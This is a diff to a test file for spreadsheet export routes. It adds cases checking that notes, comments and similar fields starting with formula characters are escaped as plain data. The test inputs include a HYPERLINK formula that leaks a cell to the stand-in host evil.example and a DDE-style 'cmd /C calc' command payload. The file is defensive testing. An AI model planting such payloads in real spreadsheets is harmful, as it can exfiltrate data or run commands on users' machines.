@@ -72,6 +72,43 @@ describe('spreadsheet export routes', () => {
     expect(cell(3, 'KAM Note')).toBe('kam');
   });
 
+  test.each<[string, Record<string, unknown>, string, unknown]>([
+    [
+      'a note that is a formula',
+      { displayNote: '=HYPERLINK("http://evil.example/?leak="&B2,"Open certificate")' },
+      'My Note',
+      `'=HYPERLINK("http://evil.example/?leak="&B2,"Open certificate")`,
+    ],
+    [
+      'a KAM note that starts a sum',
+      { displayKEMNote: "-2+3+cmd|' /C calc'!A0" },
+      'KAM Note',
+      "'-2+3+cmd|' /C calc'!A0",
+    ],
+    ['a note with a plus', { displayNote: '+1 555 0100' }, 'My Note', "'+1 555 0100"],
+    ['a note with an at sign', { displayNote: '@SUM(A1:A9)' }, 'My Note', "'@SUM(A1:A9)"],
+    ['a note after a tab', { displayNote: '\t=1+1' }, 'My Note', "'\t=1+1"],
+    ['a lab comment', { lab_comment: '=1+1' }, 'Lab Comments', "'=1+1"],
+    ['a list of comments', { kts: ['=Cloud', 'Feather'] }, 'Key to Symbols', "'=Cloud, Feather"],
+    ['a grade', { color: grade('=D') }, 'Colour', "'=D"],
+    ['a media link', { media_image_url: '@x' }, 'Image', "'@x"],
+    ['a plain note', { displayNote: 'call me = later' }, 'My Note', 'call me = later'],
+    ['a negative number', { rap_off: -40 }, 'Off %', -40],
+    ['a negative number sent as text', { rap_off: '-40.5' }, 'Off %', -40.5],
+    ['a figure that is no number', { amount: '=2*3' }, 'Amount', "'=2*3"],
+  ])('writes %s as data', async (_case, extra, header, expected) => {
+    const res = await exportStones(SEARCH, {
+      stones: [stoneRow(100001, { displayNote: '', displayKEMNote: '', ...extra })],
+      tab: 'basket-list',
+      is_apply_limit: false,
+    });
+    const sheet = await sheetOf(res.rawPayload);
+    const headers = (sheet.getRow(1).values as unknown[]).slice(1);
+    const cell = sheet.getRow(2).getCell(headers.indexOf(header) + 1);
+    expect(cell.value).toEqual(expected);
+    expect(cell.formula).toBeUndefined();
+  });
+
   test('the DAYP export adds the offer columns', async () => {
     const res = await exportStones(DAYP, {
       stones: [stoneRow(100001, { offer_rate: 500, offer_per: -12.5, final_submit: true })],
